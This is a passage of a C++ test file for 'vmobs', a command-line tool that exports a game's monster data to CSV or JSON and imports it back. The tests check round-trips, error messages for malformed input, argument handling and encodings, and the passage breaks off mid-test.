// The vmobs command, run as a real process in a scratch game folder, on each
// system as it is built there (under Wine for Windows): export and import
// back byte for byte, from a file and from standard input, the export's
// shape, one edited row, the refused inputs that leave the file untouched,
// usage errors and argument lists, the command lines of every kind of input
// with every file afterwards, check, diff, show with and without a terminal,
// names beyond ASCII, and the line ends of both output streams. What needs
// a shell, a terminal, a full disk, a closed pipe, a FIFO, a socket, a link
// or a size limit runs on Linux alone. Writers racing each other and the
// writer lock: tst_core_vmobswriters.cpp.

#define DOCTEST_CONFIG_IMPLEMENT_WITH_MAIN
#include "platform/core/Errors.h"
#include "tests/core/VmobsGame.h"
#include "vmobs/Commands.h"
#include "vmobs/CsvReader.h"
#include "vmobs/Export.h"

#include "tests/core/Doctest.h"
#include <nlohmann/json.hpp>

#include <algorithm>
#include <cerrno>
#include <chrono>
#include <csignal>
#include <functional>
#include <map>
#include <thread>

namespace {

using Files = std::map<std::string, std::string>;

std::string StockWith(const std::function<void(std::string&)>& change)
{
    std::string bytes = StockFile();
    change(bytes);
    return bytes;
}

std::string StockExport(TableFormat format = TableFormat::Csv)
{
    return ExportRoster(StockRoster(), format);
}

// Random bytes, every text empty: the slack is all there is.
std::string EmptyTextsFile()
{
    std::string bytes = Text(RandomBytes(FileSize, 7));
    for (int n = 1; n <= MonsterCount; ++n)
        for (std::size_t at : {NameAt, WeaponAt, DeathAt})
            bytes[At(n, at)] = 0;
    return bytes;
}

std::string Fixture(const std::string& name)
{
    const Bytes bytes = ReadBytes(std::string(VMOBS_FIXTURES "/") + name);
    return bytes.empty() ? "<no fixture>" : Text(bytes);
}

bool Contains(const std::string& text, const std::string& part)
{
    return text.find(part) != std::string::npos;
}

// The lines of a text, empty ones left out.
std::vector<std::string> Lines(const std::string& text)
{
    std::vector<std::string> lines;
    for (std::size_t at = 0; at < text.size();) {
        const std::size_t end = std::min(text.find('\n', at), text.size());
        if (end > at)
            lines.push_back(text.substr(at, end - at));
        at = end + 1;
    }
    return lines;
}

// The pieces between line breaks, the empty ones and the one after the last
// break included.
std::vector<std::string> Pieces(const std::string& text)
{
    std::vector<std::string> pieces;
    std::size_t at = 0;
    for (std::size_t end; (end = text.find('\n', at)) != std::string::npos; at = end + 1)
        pieces.push_back(text.substr(at, end - at));
    pieces.push_back(text.substr(at));
    return pieces;
}

// The last count lines of a text.
std::string LastLines(const std::string& text, std::size_t count)
{
    std::size_t at = !text.empty() && text.back() == '\n' ? text.size() - 1 : text.size();
    for (std::size_t n = 0; n < count; ++n) {
        const std::size_t end = at > 0 ? text.rfind('\n', at - 1) : std::string::npos;
        if (end == std::string::npos)
            return text;
        at = end;
    }
    return text.substr(at + 1);
}

std::string OfKind(const std::string& kind)
{
    if (kind == "random")
        return Text(RandomBytes(FileSize, 1));
    if (kind == "stock")
        return StockFile();
    return EmptyTextsFile();
}

// What a command line gives: its status, the start of what it says on
// standard error (empty: nothing), what standard output holds in part, and
// every file of the folder afterwards, byte for byte.
struct Expected {
    int exitCode;
    std::string message;
    std::string output;
    Files after;
    // When not 0, message is the start of the last tail lines of standard
    // error, which says more before them.
    std::size_t tail = 0;
};

void CheckOutcome(const Game& game, const ProgramEnd& result, const Expected& expected)
{
    const std::string said = expected.tail ? LastLines(result.err, expected.tail) : result.err;
    CHECK_MESSAGE(said.starts_with(expected.message), said);
    if (expected.message.empty())
        CHECK_MESSAGE(said.empty(), said);
    CHECK_MESSAGE(Contains(result.out, expected.output), result.out.substr(0, 2000));
    CHECK(result.exitCode == expected.exitCode);
    CHECK(!result.timedOut);
    std::vector<std::string> names;
    for (const auto& [name, bytes] : expected.after)
        names.push_back(name);
    CHECK(game.Entries() == names);
    for (const auto& file : expected.after) {
        CAPTURE(file.first);
        CHECK(game.Read(file.first) == file.second);
    }
}

void Plant(const Game& game, const Files& files)
{
    for (const auto& [name, bytes] : files)
        REQUIRE(game.Write(bytes, name));
}

} // namespace

// The random file has slack everywhere, negative numbers, numbers above
// what the editor keeps and length bytes above the capacity. The export
// to a file and to standard output are the same bytes, no line end changed.
TEST_CASE("an export imports back unchanged, from its file and from standard input, as CSV and as JSON")
{
    for (const std::string kind : {"random", "stock", "empty-texts"})
        for (const std::string format : {"csv", "json"}) {
            CAPTURE(kind);
            CAPTURE(format);
            Game game;
            const std::string original = OfKind(kind);
            REQUIRE(game.Write(original));
            const std::string table = "table." + format;

            const ProgramEnd exported = game.Run({"export", "--force", "--format", format, "--output", table});
            CHECK(exported.Exited(0));
            CHECK(Contains(exported.err, "length byte above") == (kind == "random"));
            // The same bytes with the format told by the file's name, and on
            // standard output.
            const ProgramEnd named = game.Run({"export", "--force", "--output", "named." + format});
            CHECK(named.Exited(0));
            CHECK(game.Read("named." + format) == game.Read(table));
            std::filesystem::remove(std::filesystem::u8path(game.Path("named." + format)));
            const ProgramEnd piped = game.Run({"export", "--force", "--format", format});
            CHECK(piped.Exited(0));
            CHECK(piped.out == game.Read(table));
            // Every text and number reads back as the file holds it, so
            // nothing differs and nothing is written.
            for (const std::vector<std::string>& import : {std::vector<std::string>{"import", "--format", format, "-"},
                                                           std::vector<std::string>{"import", "-"},
                                                           std::vector<std::string>{"import", table}}) {
                CAPTURE(import.size());
                const ProgramEnd again = game.Run(import, import.back() == "-" ? game.Read(table) : std::string());
                CHECK_MESSAGE(again.Exited(0), again.err);
                CHECK_MESSAGE(Contains(again.out, "nothing to change"), again.out);
                CHECK(game.Read() == original);
            }
            CHECK(game.Entries() == std::vector<std::string>{table, "vmobs.dat"});
        }
}

TEST_CASE("the export's shape: its header, a row, the JSON's keys and values")
{
    Game game;
    const ProgramEnd csv = game.Run({"export"});
    CHECK(csv.Exited(0));
    CHECK_MESSAGE(Contains(csv.err, "does not exist; exporting the stock monster set"), csv.err);
    const std::vector<std::string> lines = Pieces(csv.out);
    REQUIRE(lines.size() == std::size_t(MonsterCount + 2));
    CHECK(lines[0] == "number,level,name,hit_points,experience,weapon,strength,gold,death\r");
    CHECK_MESSAGE((lines[56].starts_with("56,6,") && Contains(lines[56], ",253,364,") && Contains(lines[56], ",100,6542,")),
                  lines[56]);
    CHECK(game.Entries().empty());

    const ProgramEnd json = game.Run({"export", "--format", "json"});
    CHECK(json.Exited(0));
    const nlohmann::json array = nlohmann::json::parse(json.out, nullptr, false);
    REQUIRE(array.is_array());
    REQUIRE(array.size() == std::size_t(MonsterCount));
    const nlohmann::json& last = array.back();
    std::vector<std::string> keys;
    for (const auto& [key, value] : last.items())
        keys.push_back(key);
    CHECK(keys == std::vector<std::string>{"death", "experience", "gold", "hit_points", "level", "name", "number",
                                           "strength", "weapon"});
    CHECK(last["number"] == 131);
    CHECK(last["level"] == 12);
    CHECK(last["gold"] == 524838);
}

// A length byte above the capacity exports the capacity's characters.
TEST_CASE("a length byte above the capacity is refused, and exported with --force as the capacity's characters")
{
    Game game;
    std::string bytes = StockFile();
    bytes[At(3, NameAt)] = char(200);
    bytes.replace(At(3, NameAt) + 1, 60, std::string(60, 'x'));
    REQUIRE(game.Write(bytes));
    const ProgramEnd refused = game.Run({"export"});
    CHECK(refused.Exited(1));
    CHECK_MESSAGE(
        Contains(refused.err,
                 "vmobs: warning: vmobs.dat: record 3, name: error: the length byte 200 is above the capacity of 60"),
        refused.err);
    CHECK(refused.out.empty());
    const ProgramEnd out = game.Run({"export", "--force"});
    CHECK(out.Exited(0));
    const std::vector<std::string> lines = Pieces(out.out);
    REQUIRE(lines.size() > 3);
    CHECK_MESSAGE(lines[3].starts_with("3,1," + std::string(60, 'x') + ","), lines[3]);
}

// A name with a colour code and characters beyond ASCII, and one number:
// exactly those two fields change, the old name's slack stays, and diff
// names those two alone.
TEST_CASE("an edited row changes that row's two fields and nothing else")
{
    const std::string name = "`@Grey W\u00F6lf \u20AC";
    const std::vector<std::pair<std::string, std::string>> rows{
        {"csv, the whole table", "csv"}, {"json, one object", "json"}, {"json, the whole export", "json"}};
    for (const auto& row : rows) {
        const std::string& tag = row.first;
        const std::string& format = row.second;
        CAPTURE(tag);
        Game game;
        const std::string original = Text(RandomBytes(FileSize, 3));
        REQUIRE(game.Write(original));
        REQUIRE(game.Write(original, "original.dat"));
        std::string table;
        if (tag.starts_with("csv")) {
            const std::string exported = game.Run({"export", "--force"}).out;
            CsvReader reader(exported);
            for (CsvRecord record; reader.Next(record);) {
                if (record.line > 1 && record.fields[0] == "12") {
                    record.fields[2] = name;
                    record.fields[7] = "777";
                }
                std::string line;
                for (const std::string& field : record.fields)
                    line += (line.empty() ? "" : ",") + CsvField(field);
                table += line + "\r\n";
            }
        } else if (tag.ends_with("one object")) {
            table = "[\n  {\"number\": 12, \"name\": \"" + name + "\", \"gold\": 777}\n]\n";
        } else {
            nlohmann::ordered_json all =
                nlohmann::ordered_json::parse(game.Run({"export", "--force", "--format", "json"}).out);
            all[11]["name"] = name;
            all[11]["gold"] = 777;
            table = all.dump(2) + "\n";
        }
        REQUIRE(game.Write(table, "table." + format));
        const ProgramEnd result = game.Run({"import", "table." + format});
        CHECK_MESSAGE(result.Exited(0), result.err);
        CHECK_MESSAGE(Contains(result.out, "2 fields of 1 monster changed"), result.out);

        std::string expected = original;
        PutText(expected, At(12, NameAt), "`@Grey W\xF6lf \x80");
        PutInt(expected, At(12, GoldAt), 777);
        const std::string saved = game.Read();
        REQUIRE(saved.size() == FileSize);
        for (std::size_t i = 0; i < FileSize; ++i)
            if (saved[i] != expected[i])
                FAIL("byte " << i << " differs");

        const ProgramEnd diff = game.Run({"diff", "original.dat", "vmobs.dat"});
        CHECK(diff.Exited(1));
        const std::vector<std::string> said = Lines(diff.out);
        REQUIRE(said.size() == 2);
        CHECK_MESSAGE((said[0].starts_with("record 12, name: \"") && said[0].ends_with("\" -> \"" + name + "\"")), said[0]);
        CHECK_MESSAGE((said[1].starts_with("record 12, gold: ") && said[1].ends_with(" -> 777")), said[1]);
    }
}

// Every refused input: exit 1, a message naming line, record and field, and
// the file exactly as it was, not even touched, with nothing left beside it.
TEST_CASE("a refused input names its line, record and field, and leaves the file as it was")
{
    const std::string h = "number,name,gold\r\n";
    const struct {
        const char* tag;
        std::string format;
        std::string input;
        std::string message;
    } rows[] = {
        {"unknown column", "csv", "number,colour\r\n1,x\r\n", "line 1: unknown column \"colour\""},
        {"column twice", "csv", "number,gold,gold\r\n1,2,3\r\n", "line 1: gold: the column is given twice"},
        {"no number column", "csv", "name\r\nx\r\n", "line 1: number: the header has no number column"},
        {"empty input", "csv", "", "line 1: the input is empty"},
        {"number 0", "csv", h + "0,x,1\r\n", "line 2: number: record 0 does not exist"},
        {"number 132", "csv", h + "1,x,1\r\n132,x,1\r\n", "line 3: number: record 132 does not exist"},
        {"number not a number", "csv", h + "seven,x,1\r\n", "line 2: number: \"seven\" is not a decimal integer"},
        {"number given twice", "csv", h + "5,x,1\r\n6,y,1\r\n5,z,1\r\n",
         "line 4: record 5, number: record 5 is given twice (first on line 2)"},
        {"name over capacity", "csv", h + "1," + std::string(61, 'a') + ",1\r\n",
         "line 2: record 1, name: 61 characters, but name holds at most 60"},
        {"codes count towards capacity", "csv", "number,death\r\n2,`@" + std::string(99, 'a') + "\r\n",
         "line 2: record 2, death: 101 characters, but death holds at most 100"},
        {"character without a byte", "csv", h + "1,Smiley \xE2\x98\xBA,1\r\n",
         "line 2: record 1, name: the character U+263A \"\u263A\" has no place in Windows-1252"},
        {"character outside the BMP", "csv", h + "1,\xF0\x9F\x90\x89,1\r\n", "line 2: record 1, name: the character U+1F409"},
        {"invalid UTF-8", "csv", h + "1,\xFF\xFE,1\r\n",
         "line 2: record 1, name: the text is not valid UTF-8 (for a file in Windows-1252, as some spreadsheets write "
         "it, give --encoding windows-1252)"},
        {"fraction", "csv", h + "1,x,12.5\r\n", "line 2: record 1, gold: \"12.5\" is not a decimal integer"},
        {"blank around a number", "csv", h + "1,x, 12\r\n", "line 2: record 1, gold: \" 12\" is not a decimal integer"},
        {"empty number", "csv", h + "1,x,\r\n", "line 2: record 1, gold: \"\" is not a decimal integer"},
        {"above 32 bits", "csv", h + "1,x,2147483648\r\n",
         "line 2: record 1, gold: 2147483648 lies outside the signed 32-bit range"},
        {"below 32 bits", "csv", h + "1,x,-2147483649\r\n",
         "line 2: record 1, gold: -2147483649 lies outside the signed 32-bit range"},
        {"changed to above MaxStat", "csv", h + "1,x,2147483647\r\n",
         "line 2: record 1, gold: 2147483647 is above 2147483646, the most the editor keeps"},
        {"too few fields", "csv", h + "1,x\r\n", "line 2: 2 fields where the header has 3"},
        {"quote never closed", "csv", h + "1,\"x,1\r\n2,y,1\r\n",
         "line 2: malformed CSV: a quoted field opened here is never closed"},
        {"problems all named", "csv", h + "1,x,abc\r\n2," + std::string(70, 'b') + ",1\r\n",
         "line 3: record 2, name: 70 characters"},
        {"a misshapen row hides no other", "csv", h + "1,x,abc\r\n2,y\r\n",
         "line 2: record 1, gold: \"abc\" is not a decimal integer"},
        {"json malformed", "json", "[\n  {\"number\": 1,}\n]\n", "line 2: malformed JSON"},
        {"json not an array", "json", "{\"number\": 1}", "line 1: the JSON is not an array of objects"},
        {"json element not an object", "json", "[\n  {\"number\": 1},\n  7\n]",
         "line 3: an element of the array is not an object"},
        {"json unknown key", "json", "[\n  {\"number\": 1, \"colour\": 3}\n]", "line 2: unknown key \"colour\""},
        {"json unknown key hides no other", "json", "[\n  {\"number\": 1, \"colour\": 3, \"gold\": \"x\"}\n]",
         "line 2: record 1, gold: \"x\" is a string, not a number"},
        {"json key twice", "json", "[{\"number\": 1},\n {\"number\": 2, \"gold\": 1, \"gold\": 2}]",
         "line 2: gold: the key is given twice in one object"},
        {"json no number", "json", "[\n\n  {\"gold\": 1}]", "line 3: number: the row has no number"},
        {"json string for a number", "json", "[{\"number\": 1, \"gold\": \"12\"}]",
         "line 1: record 1, gold: \"12\" is a string, not a number"},
        {"json number for a text", "json", "[{\"number\": 1, \"name\": 12}]", "line 1: record 1, name: 12 is not a string"},
        {"json fraction", "json", "[{\"number\": 1, \"gold\": 1.5}]", "line 1: record 1, gold: 1.5 is not a decimal integer"},
        {"json null", "json", "[{\"number\": 1, \"gold\": null}]", "line 1: record 1, gold: null is not a number"},
    };
    for (const auto& row : rows) {
        CAPTURE(row.tag);
        Game game;
        const std::string original = StockFile();
        REQUIRE(game.Write(original));
        const std::string input = "rows." + row.format;
        REQUIRE(game.Write(row.input, input));
        const auto before = std::filesystem::last_write_time(std::filesystem::u8path(game.Path()));
        std::this_thread::sleep_for(std::chrono::milliseconds(5));

        const ProgramEnd result = game.Run({"import", input});
        CHECK(result.Exited(1));
        CHECK_MESSAGE(Contains(result.err, "vmobs: " + input + ": " + row.message), result.err);
        CHECK_MESSAGE(Contains(result.err, "nothing written: vmobs.dat is as it was"), result.err);
        CHECK(result.out.empty());
        CHECK(game.Read() == original);
        CHECK(std::filesystem::last_write_time(std::filesystem::u8path(game.Path())) == before);
        CHECK(game.Entries() == std::vector<std::string>{input, "vmobs.dat"});
    }
}

// A value that equals the file's is accepted, even where a new one would
// not be; an unchanged import does not write the file at all.
TEST_CASE("a value equal to the file's is accepted, and an unchanged import writes nothing")
{
    Game game;
    std::string original = StockFile();
    PutInt(original, At(1, GoldAt), 2147483647);
    PutInt(original, At(1, StrengthAt), -5);
    REQUIRE(game.Write(original));
    REQUIRE(game.Write("number,gold,strength\r\n1,2147483647,-5\r\n", "rows.csv"));
    const ProgramEnd result = game.Run({"import", "rows.csv"});
    CHECK_MESSAGE(result.Exited(0), result.err);
    CHECK_MESSAGE(Contains(result.out, "nothing to change"), result.out);
    CHECK(game.Read() == original);
}

// No monster file, with --create: the rows go onto the stock set, and the
// file appears.
TEST_CASE("import --create puts the rows onto the stock set")
{
    Game game;
    REQUIRE(game.Write("number,gold\r\n56,1\r\n", "rows.csv"));
    const ProgramEnd result = game.Run({"import", "--create", "rows.csv"});
    CHECK_MESSAGE(result.Exited(0), result.err);
    std::string expected = StockFile();
    PutInt(expected, At(56, GoldAt), 1);
    CHECK(game.Read() == expected);
}

TEST_CASE("a usage error or a missing file: status 2, the problem named, nothing written")
{
    const struct {
        const char* tag;
        std::vector<std::string> arguments;
        std::string message;
    } rows[] = {
        {"no command", {}, "no command given"},
        {"unknown command", {"explode"}, "not expected: explode"},
        {"unknown option", {"export", "--colour"}, "not expected: --colour"},
        {"option of another command", {"export", "--strict"}, "not expected: --strict"},
        {"unknown format", {"export", "--format", "xml"}, "--format: xml not in {csv,json}"},
        {"unknown encoding", {"import", "--encoding", "latin1", "-"}, "--encoding: latin1 not in"},
        {"import without a file", {"import"}, "FILE is required"},
        {"diff with one file", {"diff", "a"}, "B is required"},
        {"show 0", {"show", "0"}, "show needs a monster number from 1 to 131, not '0'"},
        {"show 132", {"show", "132"}, "from 1 to 131, not '132'"},
        {"show x", {"show", "x"}, "not 'x'"},
        {"import a missing file", {"import", "nowhere.csv"}, "nowhere.csv: File not found"},
        {"check without a file", {"check"}, "vmobs.dat: File not found"},
        {"diff with a missing file", {"diff", "a.dat", "b.dat"}, "a.dat: File not found"},
        {"export into a missing folder", {"export", "-o", "no/such/dir.csv"}, "no/such/dir.csv: File not found"},
        {"show of a missing file named after the command", {"show", "1", "-f", "missing.dat"},
         "vmobs: missing.dat: File not found"},
    };
    for (const auto& row : rows) {
        CAPTURE(row.tag);
        Game game;
        const ProgramEnd result = game.Run(row.arguments);
        CHECK(result.Exited(2));
        CHECK_MESSAGE(Contains(result.err, row.message), result.err);
        CHECK(result.out.empty());
        CHECK(game.Entries().empty());
    }
}

// No argument list crashes vmobs: each is done, or one line names the
// problem with status 2.
TEST_CASE("every argument list is done or named in one line, with status 2")
{
    const std::string noCommand = "vmobs: no command given before \"--\" (the command comes first: vmobs show -- N)";
    const struct {
        const char* tag;
        std::vector<std::string> arguments;
        int exitCode;
        std::string firstLine;  // of standard error; empty: none
    } rows[] = {
        {"-- first", {"--", "show", "1"}, 2, noCommand},
        {"-- alone", {"--"}, 2, noCommand},
        {"-- twice", {"--", "--"}, 2, noCommand},
        {"-- after --version", {"--version", "--"}, 2, noCommand},
        {"-- after the command", {"show", "--", "1"}, 0, ""},
        {"-- last", {"show", "1", "--"}, 0, ""},
        {"-- before a negative number", {"show", "--", "-1"}, 2,
         "vmobs: show needs a monster number from 1 to 131, not '-1'"},
        {"check --", {"check", "--"}, 0, ""},
        {"check -- x", {"check", "--", "x"}, 2, "vmobs: The following argument was not expected: x"},
        {"diff -- A B", {"diff", "--", "vmobs.dat", "vmobs.dat"}, 0, ""},
        {"diff A -- B", {"diff", "vmobs.dat", "--", "vmobs.dat"}, 0, ""},
        {"diff -- A", {"diff", "--", "vmobs.dat"}, 2, "vmobs: B is required"},
        {"export -- x", {"export", "--", "x"}, 2, "vmobs: The following argument was not expected: x"},
        {"-f -- takes -- for the name", {"-f", "--", "check"}, 2, "vmobs: --: File not found"},
        {"--file= empty", {"--file=", "check"}, 2, "vmobs: --file needs a file name"},
        {"--file= empty, the command twice", {"--file=", "check", "check"}, 2, "vmobs: --file needs a file name"},
        {"-f= empty", {"-f=", "check"}, 2, "vmobs: --file needs a file name"},
        {"--file \"\"", {"--file", "", "check"}, 2, "vmobs: --file needs a file name"},
        {"--output= empty", {"export", "--output="}, 2, "vmobs: --output needs a file name"},
        {"--format JSON", {"export", "--format", "JSON", "-o", "-"}, 0, ""},
        {"--colour=ALWAYS", {"show", "--colour=ALWAYS", "1"}, 0, ""},
        {"--separator Comma, --encoding UTF-8",
         {"import", "--separator", "Comma", "--encoding", "UTF-8", "--dry-run", "-"}, 0, ""},
        {"an escape in an unknown command", {"ex\x1b]0;T\x07"}, 2,
         "vmobs: The following argument was not expected: ex\\x1b]0;T\\x07"},
        {"a line break in an unknown option", {"check", "--a\nb"}, 2,
         "vmobs: The following argument was not expected: --a\\x0ab"},
    };
    for (const auto& row : rows) {
        CAPTURE(row.tag);
        Game game;
        REQUIRE(game.Write(StockFile()));
        const ProgramEnd result = game.Run(row.arguments, "number,gold\n1,5\n");
        CHECK(result.Exited(row.exitCode));
        const std::vector<std::string> lines = Pieces(result.err);
        CHECK(lines[0] == row.firstLine);
        if (row.exitCode == 2 && !row.firstLine.ends_with("File not found") && !Contains(row.firstLine, "show needs"))
            CHECK(std::vector<std::string>(lines.begin() + 1, lines.end()) ==
                  std::vector<std::string>{"Try 'vmobs --help' for more information.", ""});
        CHECK(game.Read() == StockFile());
    }
}

// An export never lands on the monster file, whatever name reaches it.
TEST_CASE("an export never lands on the monster file")
{
    Game game;
    REQUIRE(game.Write(StockFile()));
    std::vector<std::string> names{"vmobs.dat", "./vmobs.dat", game.Path()};
#ifdef _WIN32
    // The same file by Windows' other spellings of its name.
    names.insert(names.end(), {".\\vmobs.dat", "VMOBS.DAT"});
#else
    std::filesystem::create_symlink(std::filesystem::u8path(game.Path()), std::filesystem::u8path(game.Path("link.csv")));
    names.push_back("link.csv");
#endif
    for (const std::string& name : names) {
        CAPTURE(name);
        const ProgramEnd result = game.Run({"export", "--output", name});
        CHECK(result.Exited(2));
        CHECK_MESSAGE(Contains(result.err, "is the monster file itself"), result.err);
        CHECK(game.Read() == StockFile());
    }
}

// Each command line with its input: its exit status, the start of what it
// says on standard error, and every file of the folder afterwards, byte for
// byte.
TEST_CASE("command lines with their input: the status, what is said, and every file afterwards")
{
    const std::string stock = StockFile();
    const Files justStock{{"vmobs.dat", stock}};
    const std::string rows = "number,gold\r\n1,5\r\n";
    const std::string gold5 = StockWith([](std::string& b) { PutInt(b, At(1, GoldAt), 5); });
    const std::string other = StockWith([](std::string& b) { PutInt(b, At(2, GoldAt), 99); });
    const std::string hp4242 = StockWith([](std::string& b) { PutInt(b, At(50, HitAt), 4242); });
    const std::string sheet = Fixture("spreadsheet-1252.csv");
    const std::string fromSheet = StockWith([](std::string& b) {
        PutText(b, At(12, NameAt), "Grey W\xF6lf \x80");
        PutInt(b, At(12, GoldAt), 777);
        PutText(b, At(12, DeathAt), "");
        PutText(b, At(13, NameAt), "Tomb Bat");
        PutInt(b, At(13, GoldAt), 12);
        PutText(b, At(13, DeathAt), "The bat falls; it is \x93" "done\x94.");
    });
    const std::string sheet1252 = sheet.substr(3);
    // 200,000 rows, each with a gold that is no number.
    std::string badRows = "number,gold\n";
    for (int n = 1; n <= 200000; ++n)
        badRows += std::to_string(n) + ",x\n";
    // The export as JSON, one object a line (as jq -c '.[]' writes it).
    std::string oneObjectALine;
    for (const auto& object : nlohmann::ordered_json::parse(StockExport(TableFormat::Json)))
        oneObjectALine += object.dump() + "\n";

    struct Case {
        std::string tag;
        std::vector<std::string> arguments;
        std::string input;
        Files before;
        Expected expected;
    };
    std::vector<Case> cases{
        // Input in the forms people have.
        {"JSON on standard input", {"import", "-"}, " \n[{\"number\": 50, \"hit_points\": 4242}]", justStock,
         {0, "", "vmobs.dat: 1 field of 1 monster changed", {{"vmobs.dat", hp4242}}}},
        {"spreadsheet CSV, Windows-1252 not said", {"import", "sheet.csv"}, "", {{"vmobs.dat", stock}, {"sheet.csv", sheet}},
         {1,
          "vmobs: sheet.csv: line 2: record 12, name: the text is not valid UTF-8 (for a file in Windows-1252, as some "
          "spreadsheets write it, give --encoding windows-1252)\n"
          "vmobs: sheet.csv: line 3: record 13, death: the text is not valid UTF-8",
          "", {{"vmobs.dat", stock}, {"sheet.csv", sheet}}}},
        // A UTF-8 byte order mark says UTF-8, whatever --encoding says.
        {"spreadsheet CSV: a UTF-8 BOM, yet Windows-1252 said", {"import", "--encoding", "windows-1252", "sheet.csv"}, "",
         {{"vmobs.dat", stock}, {"sheet.csv", sheet}},
         {1,
          "vmobs: sheet.csv: line 1: the input begins with a UTF-8 byte order mark, so it is UTF-8, not Windows-1252 "
          "(leave out --encoding windows-1252)\nvmobs: nothing written: vmobs.dat is as it was\n",
          "", {{"vmobs.dat", stock}, {"sheet.csv", sheet}}}},
        {"spreadsheet CSV: CRLF, semicolons, all quoted, Windows-1252, Number",
         {"import", "--encoding", "windows-1252", "sheet.csv"}, "", {{"vmobs.dat", stock}, {"sheet.csv", sheet1252}},
         {0,
          "vmobs: warning: sheet.csv: line 2: record 12, death: \"The grey wolf howls its last into the wind.\" becomes "
          "empty\n",
          "vmobs.dat: 6 fields of 2 monsters changed", {{"vmobs.dat", fromSheet}, {"sheet.csv", sheet1252}}}},
        {"spreadsheet CSV, dry run", {"import", "--dry-run", "--encoding=windows-1252", "sheet.csv"}, "",
         {{"vmobs.dat", stock}, {"sheet.csv", sheet1252}},
         {0, "vmobs: warning: sheet.csv: line 2: record 12, death: ",
          "record 13, gold: 80 -> 12\nrecord 13, death: \"The goblin scout",
          {{"vmobs.dat", stock}, {"sheet.csv", sheet1252}}}},
        {"tab-separated", {"import", "-"}, "NUMBER\tGold\n1\t5\n", justStock,
         {0, "", "1 field of 1 monster changed", {{"vmobs.dat", gold5}}}},
        {"separator given", {"import", "--separator", "semicolon", "-"}, "number,gold\n1,5\n", justStock,
         {1, "vmobs: standard input: line 1: unknown column \"number,gold\"", "", justStock}},
        {"every problem of a row", {"import", "-"}, "number,gold,strength,name\n1,x,,\xFF\n", justStock,
         {1,
          "vmobs: standard input: line 2: record 1, gold: \"x\" is not a decimal integer\n"
          "vmobs: standard input: line 2: record 1, strength: \"\" is not a decimal integer\n"
          "vmobs: standard input: line 2: record 1, name: the text is not valid UTF-8",
          "", justStock}},
        {"200,000 bad rows", {"import", "-"}, badRows, justStock,
         {1, "vmobs: standard input: 199900 more problems not shown\nvmobs: nothing written: vmobs.dat is as it was\n",
          "", justStock, 2}},
        {"JSON: 2^53 + 1 read exactly", {"import", "-"}, "[{\"number\": 1, \"gold\": 9007199254740993}]", justStock,
         {1, "vmobs: standard input: line 1: record 1, gold: 9007199254740993 lies outside the signed 32-bit range", "",
          justStock}},
        {"JSON: beyond 64 bits", {"import", "-"}, "[{\"number\": 1, \"gold\": 99999999999999999999}]", justStock,
         {1, "vmobs: standard input: line 1: record 1, gold: 99999999999999999999 lies outside the signed 32-bit range",
          "", justStock}},
        {"JSON: a lone surrogate", {"import", "-"}, "[\n{\"number\": 1, \"name\": \"\\ud800\"}]", justStock,
         {1,
          "vmobs: standard input: line 2: malformed JSON at column 30: syntax error while parsing value - invalid "
          "string: surrogate",
          "", justStock}},
        {"JSON: a raw control byte", {"import", "-"}, "[{\"number\": 1, \"name\": \"a\x01\"}]", justStock,
         {1,
          "vmobs: standard input: line 1: malformed JSON at column 26: syntax error while parsing value - invalid "
          "string: control character U+0001",
          "", justStock}},
        {"JSON: a key twice, in other case", {"import", "-"}, "[{\"number\": 1, \"gold\": 1, \"Gold\": 2}]", justStock,
         {1, "vmobs: standard input: line 1: gold: the key is given twice in one object", "", justStock}},

        // Files as they are named.
        {"-f - reads standard input", {"-f", "-", "export"}, other, {{"b.dat", other}},
         {0, "", "2,1,Cellar Spider,4,2,Sticky Fangs,4,99,", {{"b.dat", other}}}},
        {"--output - is standard output", {"export", "--output", "-", "--format", "json"}, "", justStock,
         {0, "", "[\n  {\"number\": 1, ", justStock}},
        {"-f naming a missing file", {"-f", "nowhere.dat", "export"}, "", {},
         {2, "vmobs: nowhere.dat: File not found", "", {}}},
        {"the default file missing: the stock set", {"show", "1"}, "", {},
         {0, "vmobs: vmobs.dat does not exist; showing the stock monster set", "Sewer Rat", {}}},
    };

    // Damaged files are not passed on quietly.
    for (const std::size_t size : {std::size_t(0), std::size_t(1031)}) {
        const Files damaged{{"vmobs.dat", stock.substr(0, size)}};
        const std::string n = std::to_string(size);
        cases.push_back({"export of " + n + " bytes", {"export"}, "", damaged,
                         {1,
                          "vmobs: warning: vmobs.dat: " + n +
                              " bytes where a monster file has 31309 (131 records of 239 bytes); " +
                              (size ? "record 5 is cut short and records 6 to 131 are not in the file"
                                    : "records 1 to 131 are not in the file"),
                          "", damaged}});
        cases.push_back({"export --force of " + n + " bytes", {"export", "--force"}, "", damaged,
                         {0, "vmobs: warning: vmobs.dat: ", "131,12,,0,0,,0,0,\r\n", damaged}});
        cases.push_back({"show of " + n + " bytes", {"show", "131"}, "", damaged,
                         {0, "vmobs: warning: vmobs.dat: ", "Monster 131 of 131", damaged}});
    }

    // Import writes only into a monster file.
    const std::string table = StockExport();
    cases.push_back({"import into its own input", {"-f", "monsters.csv", "import", "monsters.csv"}, "",
                     {{"monsters.csv", table}},
                     {2, "vmobs: monsters.csv: this is the input file itself; nothing written", "",
                      {{"monsters.csv", table}}}});
    cases.push_back({"import into a text file", {"-f", "notes.txt", "import", "one.csv"}, "",
                     {{"notes.txt", "remember\n"}, {"one.csv", rows}},
                     {2,
                      "vmobs: notes.txt: 9 bytes, not the 31309 of a monster file; nothing written (--force writes it "
                      "all the same)",
                      "", {{"notes.txt", "remember\n"}, {"one.csv", rows}}}});
    cases.push_back({"import into a mistyped name", {"-f", "vmobs.dta", "import", "s.csv"}, "",
                     {{"vmobs.dat", stock}, {"s.csv", rows}},
                     {2, "vmobs: vmobs.dta: File not found", "", {{"vmobs.dat", stock}, {"s.csv", rows}}}});
    cases.push_back({"import --create into a missing file", {"-f", "new.dat", "import", "--create", "s.csv"}, "",
                     {{"s.csv", rows}},
                     {0, "", "new.dat: written from the stock monster set, 1 field of 1 monster changed",
                      {{"new.dat", gold5}, {"s.csv", rows}}}});
    for (const std::size_t size : {std::size_t(0), std::size_t(1031), std::size_t(31310)}) {
        const std::string odd = size <= FileSize ? stock.substr(0, size) : stock + std::string(size - FileSize, '\0');
        cases.push_back({"import into " + std::to_string(size) + " bytes", {"import", "s.csv"}, "",
                         {{"vmobs.dat", odd}, {"s.csv", rows}},
                         {2,
                          "vmobs: vmobs.dat: " + std::to_string(size) +
                              " bytes, not the 31309 of a monster file; nothing written",
                          "", {{"vmobs.dat", odd}, {"s.csv", rows}}}});
    }
    std::string forced(FileSize, '\0');
